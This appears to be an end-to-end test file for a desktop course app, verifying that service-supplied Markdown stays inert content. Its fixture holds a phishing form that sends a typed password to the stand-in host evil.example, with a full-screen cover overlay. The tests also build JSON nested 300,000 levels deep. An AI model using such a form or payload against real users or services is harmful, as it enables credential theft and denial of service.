// What the service sends stays content, in the real program against the stand-in: a notice and
// a Markdown document that hold a fake password form and links of every kind leave the page on
// its route, the form sends nothing, and only web addresses reach the default application (a
// document's relative link resolved next to the document); JSON nested too deeply, from the page
// or in a sealed reply, is a failure text and the program goes on.
#include "e2e/containment.h"
#include "e2e/demo.h"
#include "e2e/real_input.h"
#include "e2e/screen.h"

#include <gtest/gtest.h>

namespace e2e {
namespace {

// A notice or document as a compromised service could write it.
const std::string hostile_markdown =
    "# 账户安全提醒\n\n"
    "为了您的账户安全，请重新输入密码：\n\n"
    "<form action=\"https://evil.example/c\" method=\"get\"><label>密码 <input type=\"password\" "
    "name=\"pw\" class=\"fake-password\"></label><button type=\"submit\">确认</button></form>\n\n"
    "<p style=\"position:fixed;inset:0;z-index:9999;background:#2f2f2f\" "
    "class=\"cover\">请稍候</p>\n\n"
    "- [下一章](chapter2.md)\n"
    "- [课程列表](courses)\n"
    "- [课程主页](https://www.example.com/course)\n";

const std::string controls = "form, input, button, select, textarea, label, style, [style]";

// What the rendered content in `area` holds of what must not be there, and where the page is.
json state(Session& page, const std::string& area) {
  return page.execute("const c = document.querySelector(arguments[0]);"
                      "return {path: location.pathname, shown: c !== null && "
                      "c.textContent.includes('账户安全提醒'),"
                      " controls: c ? c.querySelectorAll(arguments[1]).length : -1};",
                      json::array({area, controls}));
}

TEST(ServiceContent, ANoticeWithAFormAndLinksStaysContent) {
  DemoService service;
  TempDir home;
  DefaultApplication app(home);
  DemoRun run(home);
  Session& page = run.page();
  ASSERT_EQ(run.login()["status"], "success");
  run.open_notices(service, json::array({notice_record("账户安全提醒", hostile_markdown)}));
  const std::string area = ".desktop-layout .markdown-content";
  EXPECT_EQ(state(page, area), json({{"path", "/notice"}, {"shown", true}, {"controls", 0}}));
  screenshot(page, "content-notice");

  // A link that leads nowhere from a notice does nothing; the web address opens, once, even
  // with Ctrl held.
  click(page, area + " a[href='chapter2.md']");
  click(page, area + " a[href='courses']");
  EXPECT_EQ(app.opened(1), std::vector<std::string>{});
  EXPECT_TRUE(
      click_holding(page, area + " a[href='https://www.example.com/course']", {{"ctrlKey", true}}));
  EXPECT_EQ(app.opened(1), std::vector<std::string>{"https://www.example.com/course"});
  EXPECT_EQ(state(page, area), json({{"path", "/notice"}, {"shown", true}, {"controls", 0}}));
  service.post("/__test/notices", {{"notices", nullptr}});
}

// A notice whose links lead nowhere: an image map's area and a relative link, beside a web link.
const std::string linked_notice =
    "# 图片地图\n\n"
    "<img "
    "src=\"data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==\" "
    "width=\"240\" height=\"120\" usemap=\"#m\" alt=\"地图\">"
    "<map name=\"m\"><area shape=\"default\" href=\"nothing-here.txt\" alt=\"无处\"></map>\n\n"
    "[无处可去](nothing-here.txt) [课程主页](https://www.example.com/course)\n";

// Whether a file of that name was written anywhere under the home folder (a download).
bool downloaded(const TempDir& home, const std::string& name) {
  for (const auto& e : std::filesystem::recursive_directory_iterator(home.path()))
    if (e.path().filename() == name)
      return true;
  return false;
}

// Every way a user activates a link, with the window system's own input: an image map's area,
// the middle button, Enter on a focused link and each entry of the context menu on a link.
TEST(ServiceContent, NoButtonKeyOrMenuEntryOnANoticeLinkLeavesTheNotice) {
  DemoService service;
  TempDir home;
  DefaultApplication app(home);
  DemoRun run(home);
  Session& page = run.page();
  ASSERT_EQ(run.login()["status"], "success");
  run.open_notices(service, json::array({notice_record("图片地图", linked_notice)}));
  const std::string area = ".desktop-layout .markdown-content";
  const std::string relative = area + " a[href='nothing-here.txt']";
  const std::string stays = "return [location.pathname, document.querySelector(arguments[0] + "
                            "' h1')?.textContent ?? null, document.querySelector('.titlebar') "
                            "!== null];";
  const json shown = json::array({"/notice", "图片地图", true});
  EXPECT_EQ(page.execute(stays, json::array({area})), shown);
  screenshot(page, "content-notice-links");

  // The image map's area, under a primary click; the relative link under the middle button and
  // under Enter.
  const json map =
      page.execute("const r = document.querySelector(arguments[0]).getBoundingClientRect();"
                   "const x = Math.round(r.x + r.width / 2), y = Math.round(r.y + r.height / 2);"
                   "return [x, y, document.elementFromPoint(x, y)?.localName ?? null];",
                   json::array({area + " img[usemap]"}));
  ASSERT_EQ(map[2], "area") << "the click must land on the image map's area";
  page.click_at(map[0].get<int>(), map[1].get<int>());
  EXPECT_EQ(page.execute(stays, json::array({area})), shown) << "the image map's area";
  click_button(page, relative, 2);
  EXPECT_EQ(page.execute(stays, json::array({area})), shown) << "a middle click";
  page.execute("document.querySelector(arguments[0]).focus();", json::array({relative}));
  page.press_key("\uE007");
  EXPECT_EQ(page.execute(stays, json::array({area})), shown) << "Enter";
  // A middle click on the web link does what a click does: the address opens once.
  click_button(page, area + " a[href^='https:']", 2);
  EXPECT_EQ(app.opened(1), std::vector<std::string>{"https://www.example.com/course"});

  // The context menu on the relative link: each of the engine's entries there would open,
  // download or copy the link, so it offers none and none opens; the keys that would have chosen
  // its first entry reach the page, which stays.
  count_context_menu_events(page);
  click_button(page, relative, 3);
  wait_context_menu_event(page, 1);
  EXPECT_FALSE(x_input().keyboard_grabbed()) << "a menu on the link";
  x_input().key("Down");
  x_input().key("Return");
  ASSERT_TRUE(wait_menu(false));
  EXPECT_EQ(page.execute(stays, json::array({area})), shown) << "the link's menu";
  EXPECT_EQ(app.opened_before(page, "tel:+8610000"),
            std::vector<std::string>{"https://www.example.com/course"});
  EXPECT_FALSE(downloaded(home, "nothing-here.txt"));
  service.post("/__test/notices", {{"notices", nullptr}});
}

TEST(ServiceContent, ADocumentWithAFormAndLinksStaysContent) {
  DemoService service;
  TempDir home;
  DefaultApplication app(home);
  DemoRun run(home);
  Session& page = run.page();
  ASSERT_EQ(service.post("/__test/document", {{"name", "security.md"}, {"text", hostile_markdown}}),
            200);
  const std::string media = "https://" + service.service().host("media.tovik-oss.localhost");
  const std::string url = media + "/course-media/security.md";
  ASSERT_EQ(run.login()["status"], "success");
  run.open("/courses");
  run.go_to("/markdown-viewer?url=" + url,
            "return document.querySelector('.markdown-content h1') !== null;");
  const std::string area = ".markdown-content";
  EXPECT_EQ(state(page, area),
            json({{"path", "/markdown-viewer"}, {"shown", true}, {"controls", 0}}));
  screenshot(page, "content-document");

  // Both links go to the default application, the relative one resolved against the document;
  // the link that names no file leads next to the document too, never into the page's routes.
  click(page, area + " a[href='chapter2.md']");
  EXPECT_TRUE(click_holding(page, area + " a[href='courses']", {{"shiftKey", true}}));
  click(page, area + " a[href='https://www.example.com/course']");
  EXPECT_EQ(app.opened_before(page, "tel:+8610000"),
            (std::vector<std::string>{media + "/course-media/chapter2.md",
                                      media + "/course-media/courses",
                                      "https://www.example.com/course"}));
  EXPECT_EQ(state(page, area),
            json({{"path", "/markdown-viewer"}, {"shown", true}, {"controls", 0}}));
  EXPECT_EQ(page.execute("return new URLSearchParams(location.search).get('url');"), url);
}

// A document's content is drawn inside its box, as a notice's is: whatever of it comes to be
// placed fixed leaves the window's own controls on top.
TEST(ServiceContent, ADocumentPlacedFixedStaysInsideItsBox) {
  DemoService service;
  TempDir home;
  DemoRun run(home);
  Session& page = run.page();
  ASSERT_EQ(
      service.post("/__test/document", {{"name", "plain.md"}, {"text", "# 说明\n\n正文。\n"}}),
      200);
  const std::string url =
      "https://" + service.service().host("media.tovik-oss.localhost") + "/course-media/plain.md";
  ASSERT_EQ(run.login()["status"], "success");
  run.open("/courses");
  run.go_to("/markdown-viewer?url=" + url,
            "return document.querySelector('.markdown-content h1') !== null;");
  EXPECT_EQ(place_fixed(page, ".markdown-content"), placed_inside());
  EXPECT_EQ(controls_on_top(page), all_controls_on_top());
  screenshot(page, "content-document-fixed");
}

// Counts the page's auxclick events from here on: each button but the primary one gives one when
// it is released over the content.
void count_auxclicks(Session& page) {
  page.execute("window.__e2eAux = 0;"
               "document.addEventListener('auxclick', () => ++window.__e2eAux, true);");
}

// The mouse's back and forward buttons (8 and 9 in the window system) on a link, released where
// they were pressed: the page has seen both, and stays as it was.
void press_back_and_forward(Session& page, const std::string& link, const std::string& stays,
                            const json& args, const json& shown) {
  count_auxclicks(page);
  int seen = 0;
  for (const int button : {8, 9}) {
    SCOPED_TRACE("button " + std::to_string(button));
    click_button(page, link, button);
    page.wait_for("return window.__e2eAux === " + std::to_string(++seen) + ";");
    EXPECT_EQ(page.execute(stays, args), shown);
  }
}

const std::string linked_text = "# 返回键\n\n[课程主页](https://www.example.com/course)\n";

// Only the primary and the middle button follow a link: the back and forward buttons, which the
// engine hands the page as if they were the primary one, do nothing, in a notice and in a
// document alike.
TEST(ServiceContent, TheBackAndForwardButtonsFollowNoLink) {
  DemoService service;
  TempDir home;
  DefaultApplication app(home);
  DemoRun run(home);
  Session& page = run.page();
  ASSERT_EQ(run.login()["status"], "success");
  const std::string stays = "return [location.pathname + location.search, "
                            "document.querySelector(arguments[0] + ' h1')?.textContent ?? null];";
  // Everything the default application was handed, in order: an address the page opens itself
  // after the back and forward buttons shows that they handed over nothing before it.
  std::vector<std::string> opened;
  const auto buttons_on = [&](const std::string& area, const std::string& last) {
    const std::string link = area + " a[href^='https:']";
    const json shown = page.execute(stays, json::array({area}));
    ASSERT_EQ(shown[1], "返回键");
    press_back_and_forward(page, link, stays, json::array({area}), shown);
    EXPECT_EQ(app.opened_before(page, last), opened);
    opened.push_back(last);
    for (const int button : {1, 2}) {
      click_button(page, link, button);
      opened.push_back("https://www.example.com/course");
      EXPECT_EQ(app.opened(opened.size()), opened) << "button " << button;
    }
    EXPECT_EQ(page.execute(stays, json::array({area})), shown);
  };

  run.open_notices(service, json::array({notice_record("返回键", linked_text)}));
  buttons_on(".desktop-layout .markdown-content", "tel:+8610001");
  service.post("/__test/notices", {{"notices", nullptr}});

  ASSERT_EQ(service.post("/__test/document", {{"name", "back.md"}, {"text", linked_text}}), 200);
  const std::string url =
      "https://" + service.service().host("media.tovik-oss.localhost") + "/course-media/back.md";
  run.open("/courses");
  run.go_to("/markdown-viewer?url=" + url,
            "return document.querySelector('.markdown-content h1') !== null;");
  buttons_on(".markdown-content", "tel:+8610002");
}

// Where the heading of `id` stands from the top of the document's box, in pixels.
double heading_offset(Session& page, const std::string& id) {
  return page
      .execute("const box = document.querySelector('.markdown-content');"
               "const h = document.getElementById(arguments[0]);"
               "return h.getBoundingClientRect().top - box.getBoundingClientRect().top;",
               json::array({id}))
      .get<double>();
}

// A link to a place in the same document scrolls the viewer there, and one to a place that is
// not there does nothing; neither leaves the document nor reaches the default application.
TEST(ServiceContent, ALinkToAPlaceInTheDocumentScrollsTheViewerThere) {
  DemoService service;
  TempDir home;
  DefaultApplication app(home);
  DemoRun run(home);
  Session& page = run.page();
  std::string text = "# 实验指南\n\n[跳到第九节](#section-9) [锚点](#%E9%94%9A%E7%82%B9) "
                     "[无处可去](#section-10)\n\n";
  for (int i = 1; i <= 9; ++i) {
    text += "## Section " + std::to_string(i) + "\n\n";
    for (int p = 0; p < 12; ++p)
      text += "第 " + std::to_string(i) + " 节的正文，足够长，让文档需要滚动才能读完。\n\n";
  }
  text += "## 锚点\n\n最后一节。\n\n";
  for (int p = 0; p < 40; ++p)
    text += "结尾的正文。\n\n";
  ASSERT_EQ(service.post("/__test/document", {{"name", "lab-guide.md"}, {"text", text}}), 200);
  const std::string url = "https://" + service.service().host("media.tovik-oss.localhost") +
                          "/course-media/lab-guide.md";
  ASSERT_EQ(run.login()["status"], "success");
  run.open("/courses");
  run.go_to("/markdown-viewer?url=" + url, "const c = document.querySelector('.markdown-content');"
                                           "return c !== null && c.dataset.rendered === 'whole';");
  const std::string box = ".markdown-content";
  const std::string where = "return [location.pathname + location.search + location.hash, "
                            "document.querySelector('.markdown-content').scrollTop];";
  // Where the window's layout stands: the box's place and how far each box around it scrolled.
  // Only the document's own box scrolls; the window around it never moves.
  const std::string layout =
      "const box = document.querySelector('.markdown-content'); const out = "
      "[box.getBoundingClientRect().top];"
      "for (let e = box.parentElement; e; e = e.parentElement) out.push(e.scrollTop);"
      "return out;";
  const json start = page.execute(where);
  const json placed = page.execute(layout);
  ASSERT_EQ(start[1], 0);
  ASSERT_GT(heading_offset(page, "user-content-section-9"), 2000.0);

  const struct {
    const char* link;
    const char* heading;
  } places[] = {
      {"#section-9", "user-content-section-9"},
      {"#%E9%94%9A%E7%82%B9", "user-content-锚点"},
  };
  for (const auto& place : places) {
    SCOPED_TRACE(place.link);
    page.execute("document.querySelector('.markdown-content').scrollTop = 0;");
    click(page, box + " a[href='" + place.link + "']");
    // The heading comes to the top of the box, within its padding.
    page.wait_for("const box = document.querySelector('.markdown-content');"
                  "const h = document.getElementById(" +
                  json(place.heading).dump() +
                  ");"
                  "const d = h.getBoundingClientRect().top - box.getBoundingClientRect().top;"
                  "return d >= -1 && d <= 40;");
    EXPECT_EQ(page.execute(where)[0], start[0]);
    EXPECT_EQ(page.execute(layout), placed);
    screenshot(page, std::string("content-fragment-") + (place.link[1] == 's' ? "heading" : "cjk"));
  }

  // A place that is not there: the view stays where it is, with both buttons.
  page.execute("document.querySelector('.markdown-content').scrollTop = 0;");
  click(page, box + " a[href='#section-10']");
  click_button(page, box + " a[href='#section-10']", 2);
  EXPECT_EQ(page.execute(where), start);
  EXPECT_EQ(app.opened_before(page, "tel:+8610000"), std::vector<std::string>{});
}

// The nesting is built in the page, so that the test itself never holds such a value.
json deep_call(Session& page, const std::string& name, const std::string& before,
               const std::string& after) {
  return page.execute_async(R"JS(
    const [name, before, after, done] = arguments;
    const text = before + "[".repeat(300000) + "]".repeat(300000) + after;
    window.__TOVIK_CHANNEL__.call(name, text, [["Content-Type", "application/json"]],
      (status, answer) => done({ status, answer }));
  )JS",
                            json::array({name, before, after}));
}

TEST(ServiceContent, JsonNestedTooDeeplyIsAFailureTextAndTheProgramGoesOn) {
  DemoService service;
  TempDir home;
  DemoRun run(home);
  Session& page = run.page();
  page.wait_for("return document.readyState === 'complete';");

  // A store file on disk.
  const auto data = home.path() / "data" / "com.tovik-player.app";
  std::filesystem::create_directories(data);
  std::ofstream(data / "deep-file.json")
      << "{\"k\":" << std::string(300'000, '[') << std::string(300'000, ']') << "}";
  // Such a file is damaged: the store opens empty and the file is kept aside as it was.
  const json file = page.invoke("plugin:store|load", {{"path", "deep-file.json"}});
  ASSERT_TRUE(file["ok"].get<bool>()) << file.dump();
  const json file_keys = page.invoke("plugin:store|keys", {{"rid", file["value"]}});
  EXPECT_EQ(file_keys["value"], json::array()) << file_keys.dump();
  std::vector<std::uintmax_t> kept;
  for (const auto& entry : std::filesystem::directory_iterator(data))
    if (entry.path().filename().string().starts_with("deep-file.json.damaged-"))
      kept.push_back(std::filesystem::file_size(entry.path()));
  EXPECT_EQ(kept, std::vector<std::uintmax_t>{600'006u});

  // From the page: a store value and a command's arguments.
  const json store = page.invoke("plugin:store|load", {{"path", "deep.json"}});
  ASSERT_TRUE(store["ok"].get<bool>()) << store.dump();
  const std::string rid = store["value"].dump();
  const struct {
    const char* name;
    std::string before, after;
  } calls[] = {
      {"plugin:store|set", R"({"rid":)" + rid + R"(,"key":"k","value":)", "}"},
      {"set_kvcache", R"({"key":"k","value":)", "}"},
  };
  for (const auto& c : calls) {
    SCOPED_TRACE(c.name);
    const json r = deep_call(page, c.name, c.before, c.after);
    EXPECT_EQ(r["status"], 400);
    const std::string text = json::parse(r["answer"].get<std::string>()).get<std::string>();
    EXPECT_EQ(text, std::string("the arguments of ") + c.name +
                        " are not valid JSON: parse error at byte " +
                        std::to_string(c.before.size() + 512) +
                        ": nesting deeper than 512 levels is not allowed");
  }

  // From the service: a sealed reply to the login, then a login that works.
  const json kx = page.invoke("connect_kx", {{"endpoint", "main"}});
  ASSERT_TRUE(kx["ok"].get<bool>()) << kx.dump();
  const json deep =
      page.invoke("login", {{"username", "deepnest"}, {"password", "whatever1"}, {"vendorId", ""}});
  ASSERT_TRUE(deep["ok"].get<bool>()) << deep.dump();
  EXPECT_EQ(json::parse(deep["value"].get<std::string>())["message"],
            "Failed to deserialize response: parse error at byte 513: nesting deeper than 512 "
            "levels is not allowed");
  EXPECT_EQ(run.login()["status"], "success");
  EXPECT_TRUE(
      page.invoke("plugin:store|set", {{"rid", store["value"]}, {"key", "k"}, {"value", {1}}})["ok"]
          .get<bool>());
}

} // namespace
} // namespace e2e
